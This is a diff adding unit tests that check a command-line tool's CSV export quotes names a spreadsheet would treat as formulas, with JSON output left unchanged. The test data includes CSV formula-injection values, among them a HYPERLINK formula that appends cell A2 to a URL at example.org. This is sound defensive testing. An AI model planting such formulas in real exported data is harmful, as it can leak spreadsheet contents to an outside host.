@@ -161,6 +161,42 @@ class Csv(unittest.TestCase):
         self.assertEqual(rows, [flatten(run("--json", "--name", name, "15.03.1988").json())])
         self.assertEqual(rows[0][1], name)
 
+    def test_name_cells(self):
+        # (what the name is, the name, its cell as a CSV reader gives it back)
+        # A text that a spreadsheet would take for a formula gets a quote in front;
+        # a line break alone is enough to quote the cell.
+        for what, name, cell in [
+            ("plain", "Иван Петров", "Иван Петров"),
+            ("a line break alone", "Иван\nПетров", "Иван\nПетров"),
+            ("a carriage return alone", "Иван\rПетров", "Иван\rПетров"),
+            ("a formula", "=1+2", "'=1+2"),
+            ("a function after @", "@SUM(A1)", "'@SUM(A1)"),
+            ("a formula with quotes", '=HYPERLINK("http://example.org/?"&A2)', '\'=HYPERLINK("http://example.org/?"&A2)'),
+            ("a plus", "+1", "'+1"),
+            ("a minus", "-1+1", "'-1+1"),
+            ("a tab first", "\t=1", "'\t=1"),
+            ("a carriage return first", "\r=1", "'\r=1"),
+            ("a formula sign later only", "Иван=1", "Иван=1"),
+            ("a space before the formula", " =1", " =1"),
+        ]:
+            with self.subTest(what):
+                result = run("--csv", "--name", name, "15.03.1988")
+                self.assertEqual((result.code, result.stderr), (0, ""))
+                _, rows = result.csv_rows()
+                self.assertEqual(len(rows), 1)
+                self.assertEqual(rows[0][1], cell)
+                # JSON keeps the name as given.
+                self.assertEqual(run("--json", "--name", name, "15.03.1988").json()["name"], name)
+        # In a batch, where names come from other people, too.
+        _, rows = run("--batch", "--csv", stdin='"=1+2",15.03.1988\n@x,16.03.1988\n').csv_rows()
+        self.assertEqual([row[1] for row in rows], ["'=1+2", "'@x"])
+
+    def test_negative_numbers_stay_numbers(self):
+        _, rows = run("--csv", "--raw", "-5", "-13", "-1988").csv_rows()
+        reading = run("--json", "--raw", "-5", "-13", "-1988").json()
+        self.assertEqual(rows, [flatten(reading)])
+        self.assertEqual(rows[0][3:6], ["-5", "-13", "-1988"])
+
 
 class Text(unittest.TestCase):
     def test_captions_numbers_and_headings_in_a_pipe(self):
